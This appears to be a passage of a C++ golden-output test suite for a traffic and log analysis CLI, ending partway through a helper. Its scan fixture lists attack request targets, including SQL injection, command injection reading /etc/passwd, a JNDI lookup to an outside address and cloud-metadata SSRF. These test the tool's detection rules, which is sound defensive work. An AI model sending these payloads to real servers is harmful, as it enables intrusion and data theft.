// SPDX-License-Identifier: Apache-2.0
// Every vorlane-cli command on the committed fixtures, pinned byte for byte: standard output,
// standard error, the exit status and every file the command leaves behind are compared with
// tests/golden/commands/<case>/. VORLANE_REWRITE_GOLDEN=1 writes them there instead.
//
// Only what differs from run to run is replaced before the comparison: the case's working
// folder (<TMP>), its home folder (<HOME>), the source tree (<SRC>), the port of the test's
// server (127.0.0.1:<PORT>), the report's generation time and the time in the name of a
// set-aside history file.

#include <algorithm>
#include <atomic>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <memory>
#include <regex>
#include <set>
#include <sstream>

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include "tests/replay/test_server.h"
#include "tests/support/test_support.h"

namespace vorlane::testing {
namespace {

namespace fs = std::filesystem;

const fs::path golden_root = tests_dir() / "golden" / "commands";

// The files every case writes; whatever else a case holds is a file the command left behind.
const std::set<std::string> fixed_files = {"command.txt", "stdout.txt", "stderr.txt",
                                           "exit_code.txt"};

bool rewriting() {
    const char* v = std::getenv("VORLANE_REWRITE_GOLDEN");
    return v != nullptr && std::string(v) == "1";
}

// One step before the command: a vorlane-cli run whose outputs are its inputs, or a file.
struct Step {
    std::vector<std::string> cli;  // arguments of a vorlane-cli run that must succeed
    std::string file;              // else: a file to write, relative to the working folder
    std::string content;
};

Step run_first(std::vector<std::string> args) {
    return {std::move(args), "", ""};
}
Step write_first(std::string file, std::string content) {
    return {{}, std::move(file), std::move(content)};
}

// Arguments and contents may name <SRC> (the source tree), <TMP> (the working folder),
// <MMDB> (the test geolocation databases) and <PORT> (the test's server).
struct Case {
    std::string name;
    std::vector<std::string> args;
    std::vector<Step> setup = {};
    std::string stdin_file = {};  // relative to the working folder or <SRC>; empty: /dev/null
};

const std::string fx = "<SRC>/tests/fixtures/";
const std::string http = fx + "http.pcapng";
const std::string http_more = fx + "http_more.pcapng";
const std::string http_bodies = fx + "http_bodies.pcapng";
const std::string http_linked = fx + "http_linked.pcapng";
const std::string http_layers = fx + "http_layers.pcapng";
const std::string https = fx + "https.pcapng";
const std::string https_keys = fx + "https.keys";
const std::string sample = "<SRC>/samples/sample.pcapng";
const std::string sample_keys = "<SRC>/samples/sample.keys";

// The logs, named as their cases are.
const std::vector<std::pair<std::string, std::string>> logs = {
    {"apache_combined", fx + "logs/apache_combined.log"},
    {"apache_common", fx + "logs/apache_common.log"},
    {"caddy", fx + "logs/caddy.log"},
    {"f5_healthcheck", fx + "logs/f5_healthcheck.log"},
    {"haproxy", fx + "logs/haproxy.log"},
    {"iis_w3c", fx + "logs/iis_w3c.log"},
    {"json", fx + "logs/json.log"},
    {"nginx_combined", fx + "logs/nginx_combined.log"},
    {"tomcat_access", fx + "logs/tomcat_access.log"},
    {"sample", "<SRC>/samples/access.log"},
};

// Request targets across the scanner's rule types, with benign, empty, CR LF, non-ASCII and
// invalid UTF-8 lines.
const std::string scan_targets =
    "/index.html\n"
    "/search?q=hello%20world&page=2\n"
    "/item.php?id=1' union select password from users--\n"
    "/login?user=admin' or '1'='1\n"
    "/a?q=%3Cscript%3Ealert(1)%3C/script%3E\n"
    "/img?src=x onerror=alert(1)\n"
    "/../../etc/passwd\n"
    "/download?file=..%2f..%2fetc%2fshadow\n"
    "/cgi-bin/test.cgi?cmd=;cat /etc/passwd\n"
    "/ping?host=127.0.0.1|id\n"
    "/page?file=php://filter/convert.base64-encode/resource=index.php\n"
    "/page?tpl={{7*7}}\n"
    "/x?q=${jndi:ldap://198.51.100.1/a}\n"
    "/fetch?url=http://169.254.169.254/latest/meta-data/\n"
    "/go?next=//evil.example/\n"
    "/a%0d%0aSet-Cookie:%20x=y\n"
    "/users?filter=*)(uid=*))(|(uid=*\n"
    "/api/login?user[$ne]=x\n"
    "/.git/config\n"
    "/shell.php?cmd=whoami\n"
    "/?s=<!--#exec cmd=\"ls\"-->\n"
    "/x?data=O:8:\"stdClass\":0:{}\n"
    "\n"
    "/crlf-ended?a=1\r\n"
    "/路径/中文?名字=值\n"
    "/bytes\xff\xfe?x=1\n";

// Addresses for every kind of label: private, loopback, reserved, public v4 and v6, and text
// that is no address.
const std::vector<std::string> geo_addresses = {
    "8.8.8.8",      "1.1.1.1",        "114.114.114.114", "1.2.3.4",
    "203.0.113.7",  "192.0.2.44",     "10.0.0.1",        "172.16.5.4",
    "192.168.1.1",  "127.0.0.1",      "0.0.0.0",         "255.255.255.255",
    "::1",          "fe80::1",        "2001:db8::1",     "2001:4860::1",
    "2400:cb00::1", "not-an-address", "1.2.3.4.5",       ""};

std::string lines_of(const std::vector<std::string>& items) {
    std::string out;
    for (const auto& s : items)
        out += s + "\n";
    return out;
}

// A URI list long enough for three prompts, with repeats, blank and CR LF lines.
std::string log_uris() {
    std::string out;
    for (int i = 0; i < 70; ++i) {
        out += "/api/v1/items/" + std::to_string(i) + "?sort=name&page=" + std::to_string(i % 7) +
               (i % 10 == 9 ? "\r\n" : "\n");
        if (i % 20 == 0)
            out += "/api/v1/items/0?sort=name&page=0\n\n";
    }
    return out + "/搜索?q=' union select 1--\n";
}

const std::string records_of_http = "records.jsonl";
Step capture_records(const std::string& capture, std::vector<std::string> extra = {}) {
    std::vector<std::string> args = {"capture",       capture, "--records",
                                     records_of_http, "-o",    "/dev/null"};
    args.insert(args.end(), extra.begin(), extra.end());
    return run_first(std::move(args));
}

// A record for a replay straight to the test's server.
const std::string direct_record =
    R"({"http_type":"Request","uri":"/direct?x=1","url":"http://127.0.0.1:<PORT>/direct?x=1",)"
    R"("method":"GET","ip":"Unknown","stream_id":"0","headers":{"Accept":"text/plain",)"
    R"("X-Trace":"a b"},"file_data":"","http_version":"HTTP/1.1","response_phrase":null,)"
    R"("response_code":null,"request_time":"Unknown","session_data":null})"
    "\n";

const std::string proxy = "http://127.0.0.1:<PORT>";

// A text that is neither a capture nor a web log.
const std::string notes = "these are notes\nnot a web log\n";

std::vector<Case> make_cases() {
    std::vector<Case> c;
    const auto add = [&](Case k) { c.push_back(std::move(k)); };

    // The program and every command's help.
    add({"help", {"--help"}});
    add({"help_without_arguments", {}});
    add({"version", {"--version"}});
    add({"unknown_command", {"frobnicate"}});
    for (const std::string cmd :
         {"capture", "packets", "log", "guess", "scan", "geo", "render", "prompts", "replay",
          "history", "report", "review", "show", "export", "attackers"})
        add({"help_" + cmd, {cmd, "--help"}});

    // capture: both roads, every capture, with and without the key-log.
    const std::vector<std::pair<std::string, std::vector<std::string>>> captures = {
        {"http", {http}},
        {"http_more", {http_more}},
        {"http_layers", {http_layers}},
        {"http_bodies", {http_bodies}},
        {"https", {https}},
        {"https_keylog", {https, "--keylog", https_keys}},
        {"sample", {sample}},
        {"sample_keylog", {sample, "--keylog", sample_keys}},
    };
    const std::vector<std::string> files = {"--records",  "records.jsonl", "--stats",
                                            "stats.json", "--sessions",    "sessions.json"};
    for (const auto& [name, input] : captures) {
        for (const std::string road : {"messages", "fields"}) {
            const std::string prefix =
                "capture_" + name + (road == "fields" ? "_fields" : std::string());
            std::vector<std::string> args = {"capture"};
            args.insert(args.end(), input.begin(), input.end());
            if (road == "fields") {
                args.emplace_back("--road");
                args.emplace_back("fields");
            }
            std::vector<std::string> with_files = args;
            with_files.insert(with_files.end(), files.begin(), files.end());
            add({prefix, with_files});
            std::vector<std::string> json = args;
            json.emplace_back("--json");
            add({prefix + "_json", json});
        }
        std::vector<std::string> lines = {"capture"};
        lines.insert(lines.end(), input.begin(), input.end());
        lines.emplace_back("--lines");
        add({"capture_" + name + "_lines", lines});
    }
    add({"capture_http_road_messages", {"capture", http, "--road", "messages"}});
    add({"capture_http_records_stdout", {"capture", http, "--records", "-"}});
    add({"capture_http_stats_stdout", {"capture", http, "--stats", "-"}});
    add({"capture_http_output_file", {"capture", http, "-o", "summary.txt"}});
    add({"capture_http_json_output_file",
         {"capture", http, "--json", "-o", "<TMP>/capture.json", "--stats", "stats.json"}});
    add({"capture_http_fields_records_stdout",
         {"capture", http, "--road", "fields", "--records", "-"}});
    add({"capture_http_lines_output_file", {"capture", http, "--lines", "-o", "lines.txt"}});
    add({"capture_http_two_http_ports",
         {"capture", http, "--http-port", "18080", "--http-port=8080", "--json"}});
    add({"capture_https_http_port", {"capture", https, "--http-port", "18443"}});
    add({"capture_https_http_port_json", {"capture", https, "--http-port", "18443", "--json"}});
    add({"capture_https_keylog_http_port",
         {"capture", https, "--keylog", https_keys, "--http-port", "18443"}});
    add({"capture_http_packets_option",
         {"capture", "--packets", http, "--records", "records.jsonl", "--stats", "stats.json"}});
    add({"capture_missing_file", {"capture", fx + "absent.pcapng"}});
    add({"capture_missing_file_fields", {"capture", fx + "absent.pcapng", "--road", "fields"}});
    add({"capture_missing_keylog", {"capture", https, "--keylog", fx + "absent.keys"}});
    add({"capture_empty_keylog",
         {"capture", https, "--keylog", "empty.keys"},
         {write_first("empty.keys", "")}});
    // tshark reads a JSON file as a capture of its own kind, without HTTP in it.
    add({"capture_json_file", {"capture", fx + "logs/json.log"}});
    add({"capture_not_a_capture", {"capture", "notes.txt"}, {write_first("notes.txt", notes)}});
    add({"capture_not_a_capture_fields",
         {"capture", "notes.txt", "--road", "fields"},
         {write_first("notes.txt", notes)}});
    add({"capture_empty_file", {"capture", "empty.pcapng"}, {write_first("empty.pcapng", "")}});
    add({"capture_bad_road", {"capture", http, "--road", "lines"}});
    add({"capture_bad_http_port", {"capture", http, "--http-port", "0"}});
    // Pieces dissected at once give the one-dissector outcome, and the summary says so.
    add({"capture_http_jobs", {"capture", http, "--jobs", "3"}});
    add({"capture_http_linked_json", {"capture", http_linked, "--json"}});
    add({"capture_http_linked_jobs_json", {"capture", http_linked, "--jobs", "3", "--json"}});
    add({"capture_http_more_jobs_json", {"capture", http_more, "--jobs", "4", "--json"}});
    add({"packets_http_more_jobs_json", {"packets", http_more, "--jobs", "2", "--json"}});
    add({"capture_bad_jobs", {"capture", http, "--jobs", "0"}});
    add({"capture_jobs_on_fields", {"capture", http, "--road", "fields", "--jobs", "2"}});
    add({"capture_jobs_with_lines", {"capture", http, "--lines", "--jobs", "2"}});
    add({"capture_http_port_on_fields",
         {"capture", http, "--road", "fields", "--http-port", "80"}});
    add({"capture_lines_and_json", {"capture", http, "--lines", "--json"}});
    add({"capture_packets_and_lines", {"capture", http, "--packets", "--lines"}});
    add({"capture_two_files", {"capture", http, https}});
    add({"capture_missing_argument", {"capture"}});
    add({"capture_unknown_option", {"capture", http, "--bogus"}});

    // packets: the packet-details road.
    const std::vector<std::pair<std::string, std::vector<std::string>>> packet_inputs = {
        {"http", {http}},
        {"http_more", {http_more}},
        {"http_layers", {http_layers}},
        {"http_bodies", {http_bodies}},
        {"https", {https}},
        {"https_keylog", {https, "--keylog", https_keys}},
        {"sample_keylog", {sample, "--keylog", sample_keys}},
    };
    for (const auto& [name, input] : packet_inputs) {
        std::vector<std::string> args = {"packets"};
        args.insert(args.end(), input.begin(), input.end());
        std::vector<std::string> with_files = args;
        for (const std::string a : {"--records", "records.jsonl", "--stats", "stats.json"})
            with_files.push_back(a);
        add({"packets_" + name, with_files});
        args.emplace_back("--json");
        add({"packets_" + name + "_json", args});
    }
    add({"packets_http_records_stdout", {"packets", http, "--records", "-"}});
    add({"packets_http_output_file", {"packets", http, "-o", "summary.txt"}});
    add({"packets_missing_file", {"packets", fx + "absent.pcapng"}});
    add({"packets_not_a_capture", {"packets", "notes.txt"}, {write_first("notes.txt", notes)}});
    add({"packets_missing_keylog", {"packets", https, "--keylog", fx + "absent.keys"}});

    // log and guess: every log, each output.
    for (const auto& [name, path] : logs) {
        add({"log_" + name, {"log", path}});
        add({"log_" + name + "_json", {"log", path, "--json"}});
        add({"log_" + name + "_stats", {"log", path, "--stats", "stats.json"}});
        add({"guess_" + name, {"guess", path}});
    }
    const std::string access = "<SRC>/samples/access.log";
    add({"log_sample_type", {"log", access, "--type", "apache_access"}});
    add({"log_nginx_combined_type",
         {"log", fx + "logs/nginx_combined.log", "--type", "nginx_access"}});
    add({"log_haproxy_wrong_type", {"log", fx + "logs/haproxy.log", "--type", "iis_log"}});
    // W3C logs read by their #Fields directives, and HAProxy lines of other shapes.
    for (const char* name : {"iis_advanced", "w3c_fields_change", "httpsys_httperr", "w3c_quoted",
                             "haproxy_unix", "haproxy_custom"})
        add({"log_" + std::string(name), {"log", fx + "logs/" + name + ".log"}});
    add({"log_w3c_fields_change_jobs_4_json",
         {"log", fx + "logs/w3c_fields_change.log", "--jobs=4", "--json"}});
    add({"log_sample_stats_stdout", {"log", access, "--stats", "-"}});
    add({"log_sample_output_file", {"log", access, "-o", "summary.txt"}});
    add({"log_sample_json_output_file",
         {"log", access, "--json", "-o", "table.json", "--stats", "stats.json"}});
    add({"log_sample_stats_stdout_json_file",
         {"log", access, "--stats", "-", "--json", "-o", "table.json"}});
    add({"log_sample_config", {"log", access, "--config", "<SRC>/config.yaml"}});
    add({"log_sample_jobs_1", {"log", access, "--jobs", "1", "--json"}});
    add({"log_sample_jobs_4", {"log", access, "--jobs=4", "--json"}});
    add({"log_json_failed_line",
         {"log", "bad.json", "--type", "json_log", "--stats", "stats.json"},
         {write_first("bad.json", "{\"url\":\"/a\"}\nnot json\n{\"url\":\"/b\"}\n")}});
    add({"log_unrecognised", {"log", "notes.txt"}, {write_first("notes.txt", notes)}});
    add({"log_missing_file", {"log", fx + "logs/absent.log"}});
    add({"log_bad_type", {"log", access, "--type", "bogus"}});
    add({"log_bad_jobs", {"log", access, "--jobs", "0"}});
    add({"log_stats_and_json_on_stdout", {"log", access, "--stats", "-", "--json"}});
    add({"log_missing_config", {"log", access, "--config", "absent.yaml"}});
    // The panels beside the table: a zone of their own, fewer items, a zone not known.
    const std::string panels_log = fx + "logs/panels_combined.log";
    add({"log_panels_zone_json",
         {"log", panels_log, "--json", "--panels-tz", "+0200", "--panels-max", "3"}});
    add({"log_panels_bad_zone", {"log", panels_log, "--json", "--panels-tz", "Mars/Olympus"}});
    add({"log_vhost_combined_json", {"log", fx + "logs/apache_vhost_combined.log", "--json"}});
    add({"log_nginx_host_json", {"log", fx + "logs/nginx_host.log", "--json", "--jobs", "2"}});
    // Logs as servers keep them: rotated and compressed, on standard input, several as one.
    const std::string gz = fx + "logs/rotated/nginx_combined.log.1.gz";
    const std::string zst = fx + "logs/rotated/apache_combined.log.2.zst";
    add({"log_stdin", {"log", "-"}, {}, access});
    add({"log_stdin_gzip_json", {"log", "-", "--json", "--jobs", "3"}, {}, gz});
    add({"log_stdin_unrecognised", {"log", "-"}, {write_first("notes.txt", notes)}, "notes.txt"});
    add({"log_stdin_twice", {"log", "-", "-"}});
    add({"log_gzip", {"log", gz}});
    add({"log_zstd", {"log", zst}});
    add({"log_zstd_json", {"log", zst, "--json"}});
    add({"log_two_files", {"log", fx + "logs/apache_combined.log", gz}});
    add({"log_two_files_json", {"log", fx + "logs/apache_combined.log", gz, "--json"}});
    add({"log_files_and_stdin",
         {"log", "mixed.log", "-", zst, "--jobs", "2"},
         {write_first("mixed.log",
                      "no access line here\n" + read_file(tests_dir() / "fixtures/logs/"
                                                                        "nginx_combined.log"))},
         "<SRC>/tests/fixtures/logs/json.log"});
    add({"log_files_and_stdin_json",
         {"log", "mixed.log", "-", zst, "--json"},
         {write_first("mixed.log",
                      "no access line here\n" + read_file(tests_dir() / "fixtures/logs/"
                                                                        "nginx_combined.log"))},
         "<SRC>/tests/fixtures/logs/json.log"});
    add({"log_two_files_failed_line",
         {"log", gz, "bad.json", "--stats", "stats.json"},
         {write_first("bad.json", "{\"url\":\"/a\"}\nnot json\n")}});
    add({"log_two_files_unrecognised",
         {"log", gz, "notes.txt"},
         {write_first("notes.txt", notes)}});
    add({"guess_iis_w3c_max_lines_1", {"guess", fx + "logs/iis_w3c.log", "--max-lines", "1"}});
    add({"guess_unrecognised", {"guess", "notes.txt"}, {write_first("notes.txt", notes)}});
    add({"guess_missing_file", {"guess", fx + "logs/absent.log"}});

    // report: HTML of captures and logs.
    add({"report_capture_http", {"report", "capture", http, "--html", "report.html"}});
    add({"report_capture_http_more", {"report", "capture", http_more, "--html", "report.html"}});
    add({"report_capture_http_layers",
         {"report", "capture", http_layers, "--html", "report.html"}});
    add({"report_capture_https", {"report", "capture", https, "--html", "report.html"}});
    add({"report_capture_https_keylog",
         {"report", "capture", https, "--keylog", https_keys, "--html", "report.html"}});
    add({"report_capture_https_http_port",
         {"report", "capture", https, "--http-port", "18443", "--html", "report.html"}});
    add({"report_capture_sample_keylog",
         {"report", "capture", sample, "--keylog", sample_keys, "--html", "report.html"}});
    add({"report_capture_http_jobs", {"report", "capture", http, "--jobs", "2", "--html", "-"}});
    add({"report_capture_title_stdout",
         {"report", "capture", http, "--title", "Review <7> & \"more\"", "--html", "-"}});
    for (const auto& [name, path] : logs)
        add({"report_log_" + name, {"report", "log", path, "--html", "report.html"}});
    add({"report_log_sample_type",
         {"report", "log", access, "--type", "apache_access", "--title", "Access", "--html",
          "report.html"}});
    add({"report_log_sample_english",
         {"report", "log", access, "--lang", "en", "--panels", "--html", "report.html"}});
    add({"report_capture_http_english",
         {"report", "capture", http, "--keylog", https_keys, "--lang", "en", "--html", "-"}});
    add({"report_log_failed_line",
         {"report", "log", "bad.json", "--type", "json_log", "--html", "report.html"},
         {write_first("bad.json", "{\"url\":\"/a\"}\nnot json\n")}});
    add({"report_log_files_and_stdin",
         {"report", "log", fx + "logs/apache_combined.log", "-", zst, "--html", "-"},
         {},
         "<SRC>/tests/fixtures/logs/json.log"});
    add({"report_log_second_unrecognised",
         {"report", "log", access, "notes.txt", "--html", "report.html"},
         {write_first("notes.txt", notes)}});
    add({"report_capture_two_files", {"report", "capture", http, http, "--html", "-"}});
    // report store: the report of a saved analysis, the same as that of the run that made it.
    add({"report_store_capture_http",
         {"report", "store", "a.vorlane", "--html", "report.html"},
         {run_first({"capture", http, "--store", "a.vorlane"})}});
    add({"report_store_capture_https_keylog",
         {"report", "store", "a.vorlane", "--html", "report.html"},
         {run_first({"capture", https, "--keylog", https_keys, "--store", "a.vorlane"})}});
    add({"report_store_log_apache_combined",
         {"report", "store", "a.vorlane", "--html", "report.html"},
         {run_first({"log", fx + "logs/apache_combined.log", "--store", "a.vorlane"})}});
    add({"report_store_log_panels",
         {"report", "store", "a.vorlane", "--panels", "--html", "report.html"},
         {run_first({"log", fx + "logs/panels_combined.log", "--store", "a.vorlane"})}});
    add({"report_store_capture_panels",
         {"report", "store", "a.vorlane", "--panels", "--html", "report.html"},
         {run_first({"capture", http, "--store", "a.vorlane"})}});
    add({"report_store_not_a_store",
         {"report", "store", "x.vorlane", "--html", "report.html"},
         {write_first("x.vorlane", "not a store\n")}});
    add({"report_store_with_keylog",
         {"report", "store", "a.vorlane", "--keylog", https_keys, "--html", "report.html"},
         {run_first({"capture", http, "--store", "a.vorlane"})}});
    add({"report_log_unrecognised",
         {"report", "log", "notes.txt", "--html", "report.html"},
         {write_first("notes.txt", notes)}});
    add({"report_capture_missing_file",
         {"report", "capture", fx + "absent.pcapng", "--html", "report.html"}});
    add({"report_without_html", {"report", "capture", http}});
    add({"report_bad_kind", {"report", "trace", http, "--html", "report.html"}});
    add({"report_bad_time_zone",
         {"report", "log", access, "--tz", "Mars/Olympus_Mons", "--html", "report.html"}});
    add({"report_bad_language",
         {"report", "log", access, "--lang", "fr", "--html", "report.html"}});
    add({"report_log_with_keylog",
         {"report", "log", access, "--keylog", https_keys, "--html", "report.html"}});
    add({"report_capture_with_type",
         {"report", "capture", http, "--type", "apache_access", "--html", "report.html"}});

    // attackers: what answered the attacks of the outcome capture and log, by client.
    const std::string outcomes = fx + "outcomes.pcapng";
    const std::string outcome_log = fx + "logs/outcomes.log";
    add({"attackers_capture_outcomes", {"attackers", "capture", outcomes}});
    add({"attackers_capture_outcomes_json", {"attackers", "capture", outcomes, "--json"}});
    add({"attackers_capture_http", {"attackers", "capture", http}});
    add({"attackers_log_outcomes", {"attackers", "log", outcome_log}});
    add({"attackers_log_outcomes_json",
         {"attackers", "log", outcome_log, "--json", "--jobs", "3"}});
    add({"attackers_log_stdin",
         {"attackers", "log", "-", "--type", "apache_access"},
         {},
         "<SRC>/tests/fixtures/logs/outcomes.log"});
    add({"attackers_log_sample", {"attackers", "log", access}});
    add({"attackers_store_capture_outcomes",
         {"attackers", "store", "a.vorlane"},
         {run_first({"capture", outcomes, "--store", "a.vorlane"})}});
    add({"attackers_store_log_outcomes_json",
         {"attackers", "store", "a.vorlane", "--json"},
         {run_first({"log", outcome_log, "--store", "a.vorlane"})}});
    add({"attackers_bad_kind", {"attackers", "trace", outcomes}});
    add({"attackers_without_input", {"attackers", "capture"}});
    add({"attackers_capture_with_type", {"attackers", "capture", outcomes, "--type", "iis_log"}});
    add({"attackers_log_with_keylog", {"attackers", "log", outcome_log, "--keylog", https_keys}});
    add({"attackers_capture_missing_file", {"attackers", "capture", fx + "absent.pcapng"}});

    // scan
    add({"scan_file", {"scan", "targets.txt"}, {write_first("targets.txt", scan_targets)}});
    add({"scan_stdin", {"scan"}, {write_first("targets.txt", scan_targets)}, "targets.txt"});
    add({"scan_stdin_dash",
         {"scan", "-", "-o", "scan.jsonl"},
         {write_first("targets.txt", scan_targets)},
         "targets.txt"});
    add({"scan_rules_file",
         {"scan", "targets.txt", "--rules", "<SRC>/collab/sentrel_rules.yaml"},
         {write_first("targets.txt", scan_targets)}});
    add({"scan_own_rules",
         {"scan", "targets.txt", "--rules", "rules.yaml"},
         {write_first("targets.txt", scan_targets),
          write_first("rules.yaml",
                      "rules:\n  - {type: probe, name: probe_git, severity: low, pattern: "
                      "'\\.git/'}\n")}});
    add({"scan_broken_rules",
         {"scan", "targets.txt", "--rules", "rules.yaml"},
         {write_first("targets.txt", scan_targets),
          write_first("rules.yaml",
                      "rules:\n  - {type: t, name: bad, severity: low, pattern: '('}\n")}});
    add({"scan_missing_file", {"scan", "absent.txt"}});
    add({"scan_two_files", {"scan", "a.txt", "b.txt"}});

    // geo: the bundled database and the test city database.
    std::vector<std::string> geo = {"geo"};
    geo.insert(geo.end(), geo_addresses.begin(), geo_addresses.end());
    add({"geo_addresses", geo});
    geo.emplace_back("--json");
    add({"geo_addresses_json", geo});
    add({"geo_stdin",
         {"geo", "-", "--json"},
         {write_first("addresses.txt", lines_of(geo_addresses) + " 8.8.8.8 \r\n")},
         "addresses.txt"});
    std::vector<std::string> city = {"geo", "--db", "<MMDB>/city.mmdb"};
    city.insert(city.end(), geo_addresses.begin(), geo_addresses.end());
    add({"geo_city_database", city});
    add({"geo_missing_database", {"geo", "--db", "absent.mmdb", "8.8.8.8"}});
    add({"geo_without_address", {"geo"}});

    // render and prompts, on records of each road.
    const Step http_records = capture_records(http);
    add({"render_http", {"render", records_of_http}, {http_records}});
    add({"render_http_show_body", {"render", records_of_http, "--show-body"}, {http_records}});
    add({"render_http_json", {"render", records_of_http, "--json", "--show-body"}, {http_records}});
    add({"render_http_stdin",
         {"render", "-", "-o", "render.txt"},
         {http_records},
         records_of_http});
    add({"render_http_more_show_body",
         {"render", records_of_http, "--show-body"},
         {capture_records(http_more)}});
    add({"render_http_layers",
         {"render", records_of_http, "--show-body"},
         {capture_records(http_layers)}});
    add({"render_https_keylog_show_body",
         {"render", records_of_http, "--show-body"},
         {capture_records(https, {"--keylog", https_keys})}});
    add({"render_http_fields_show_body",
         {"render", records_of_http, "--show-body"},
         {capture_records(http, {"--road", "fields"})}});
    add({"render_http_packets_show_body",
         {"render", records_of_http, "--show-body"},
         {run_first({"packets", http, "--records", records_of_http, "-o", "/dev/null"})}});
    // A record written by hand, once with the session list that older records files carry.
    const std::string hand_record =
        R"({"http_type":"Request","uri":"/a?q=1","url":"http://h/a?q=1","method":"GET",)"
        R"("ip":"192.0.2.1 保留地址","stream_id":"0","headers":{"Host":"h","X-Forwarded-For":)"
        R"("192.0.2.1"},"file_data":"e4bda0","http_version":"HTTP/1.1","response_phrase":null,)"
        R"("response_code":null,"request_time":"2024-05-01 13:45")";
    add({"render_with_sessions",
         {"render", "old.jsonl", "--show-body"},
         {write_first("old.jsonl", hand_record +
                                       R"(,"session_data":[{"stream_id":"0","client_ip":)"
                                       R"("192.0.2.1 保留地址","url":"http://h/a?q=1"}]})"
                                       "\n\n" +
                                       hand_record + "}\r\n")}});
    add({"render_not_json",
         {"render", "bad.jsonl"},
         {write_first("bad.jsonl", hand_record + "}\nnot json\n")}});
    add({"render_not_a_record",
         {"render", "bad.jsonl"},
         {write_first("bad.jsonl", "{\"http_type\":\"Request\"}\n")}});
    add({"render_missing_file", {"render", "absent.jsonl"}});
    add({"render_without_file", {"render"}});

    for (const auto& [name, flags] : std::vector<std::pair<std::string, std::vector<std::string>>>{
             {"none", {}},
             {"url", {"--url"}},
             {"headers", {"--headers"}},
             {"body", {"--body"}},
             {"url_headers_body", {"--url", "--headers", "--body"}},
             {"url_body_json", {"--url", "--body", "--json"}},
         }) {
        std::vector<std::string> args = {"prompts", records_of_http};
        args.insert(args.end(), flags.begin(), flags.end());
        add({"prompts_http_" + name, args, {http_records}});
    }
    add({"prompts_http_more_body",
         {"prompts", records_of_http, "--url", "--body"},
         {capture_records(http_more)}});
    add({"prompts_https_keylog_headers_body",
         {"prompts", records_of_http, "--headers", "--body"},
         {capture_records(https, {"--keylog", https_keys})}});
    add({"prompts_log_uris",
         {"prompts", "--log-uris", "uris.txt"},
         {write_first("uris.txt", log_uris())}});
    add({"prompts_log_uris_stdin_json",
         {"prompts", "--log-uris", "-", "--json", "-o", "prompts.json"},
         {write_first("uris.txt", log_uris())},
         "uris.txt"});
    add({"prompts_log_uris_with_url",
         {"prompts", "--log-uris", "uris.txt", "--url"},
         {write_first("uris.txt", log_uris())}});
    add({"prompts_log_uris_with_records",
         {"prompts", records_of_http, "--log-uris", "uris.txt"},
         {write_first("uris.txt", log_uris()), http_records}});
    add({"prompts_missing_file", {"prompts", "absent.jsonl"}});

    // history, in the case's working folder.
    const std::vector<Step> three_rows = {
        run_first({"history", "add", "2026-03-01 09:15", "分析 \"日志\"", "a\tb.log", "成功"}),
        run_first({"history", "add", "2026-03-01 09:16", "打开抓包", "C:\\caps\\http.pcapng",
                   "失败\n原因"}),
        run_first({"history", "add", "--", "-1", "b", "c", "d"}),
    };
    add({"history_empty", {"history"}});
    add({"history_empty_json", {"history", "--json"}});
    add({"history_add", {"history", "add", "2026-03-01 09:15", "分析日志", "access.log", "成功"}});
    add({"history_add_to_rows",
         {"history", "add", "2026-03-02 10:00", "导出报告", "r.html", "成功"},
         three_rows});
    add({"history_list", {"history"}, three_rows});
    add({"history_list_json", {"history", "--json"}, three_rows});
    add({"history_list_last_two", {"history", "-n", "2"}, three_rows});
    add({"history_list_json_last_one", {"history", "--json", "-n", "1"}, three_rows});
    add({"history_not_json_list",
         {"history"},
         {write_first("history/vorlane_data.json", "{ not json")}});
    add({"history_not_json_add",
         {"history", "add", "t", "a", "f", "s"},
         {write_first("history/vorlane_data.json", "{ not json")}});
    add({"history_wrong_shape", {"history"}, {write_first("history/vorlane_data.json", "[]")}});
    add({"history_unknown_action", {"history", "remove"}});
    add({"history_add_three_texts", {"history", "add", "a", "b", "c"}});
    add({"history_bad_count", {"history", "-n", "x"}});
    add({"history_add_with_json", {"history", "add", "a", "b", "c", "d", "--json"}});

    // replay, to a server on 127.0.0.1 that the test starts: through it as a proxy for the
    // captured records, and straight to it for a record that names it.
    const std::vector<std::string> via = {"--proxy-http", proxy};
    const auto replay = [&](std::vector<std::string> args) {
        args.insert(args.begin(), "replay");
        args.insert(args.end(), via.begin(), via.end());
        return args;
    };
    add({"replay_get", replay({records_of_http, "--line", "1"}), {http_records}});
    add({"replay_get_json", replay({records_of_http, "--line", "3", "--json"}), {http_records}});
    add({"replay_redirect", replay({records_of_http, "--line", "9"}), {http_records}});
    add({"replay_post",
         replay({records_of_http, "--line", "13", "-o", "answer.txt"}),
         {http_records}});
    add({"replay_post_json", replay({records_of_http, "--line", "13", "--json"}), {http_records}});
    add({"replay_stdin_line", replay({"-", "--line", "15"}), {http_records}, records_of_http});
    add({"replay_stdin_whole_file", replay({"-"}), {http_records}, records_of_http});
    add({"replay_response_record", replay({records_of_http, "--line", "2"}), {http_records}});
    add({"replay_response_record_json",
         replay({records_of_http, "--line", "2", "--json"}),
         {http_records}});
    add({"replay_line_past_end", replay({records_of_http, "--line", "99"}), {http_records}});
    add({"replay_direct", {"replay", "direct.json"}, {write_first("direct.json", direct_record)}});
    add({"replay_direct_json",
         {"replay", "direct.json", "--json", "--timeout", "30"},
         {write_first("direct.json", direct_record)}});
    add({"replay_missing_file", {"replay", "absent.json"}});
    add({"replay_bad_timeout",
         {"replay", "direct.json", "--timeout", "0"},
         {write_first("direct.json", direct_record)}});
    return c;
}

const std::vector<Case>& cases() {
    static const std::vector<Case> all = make_cases();
    return all;
}

bool needs_server(const Case& c) {
    auto names = [](const std::string& s) { return s.find("<PORT>") != std::string::npos; };
    for (const auto& a : c.args)
        if (names(a))
            return true;
    for (const auto& s : c.setup)
        if (names(s.content) || std::any_of(s.cli.begin(), s.cli.end(), names))
            return true;
    return false;
}

void replace_all(std::string& s, const std::string& from, const std::string& to) {
    if (from.empty())
        return;
    for (std::size_t at = s.find(from); at != std::string::npos; at = s.find(from, at + to.size()))
        s.replace(at, from.size(), to);
}

// The server answers with the request it got, so the golden texts pin what replay sends; /old
// is moved, so a redirect is followed too. Its own port is named <PORT> in the answer, so that
// the answer's length does not depend on it.
std::string echo(const ReceivedRequest& r, int port) {
    if (r.request_line.find("/old ") != std::string::npos)
        return http_response(301, "Moved Permanently", {{"Location", "/api/items?from=old"}}, "");
    std::string body = r.request_line + "\n";
    for (const auto& [name, value] : r.headers)
        body += name + ": " + value + "\n";
    body += "\n" + r.body;
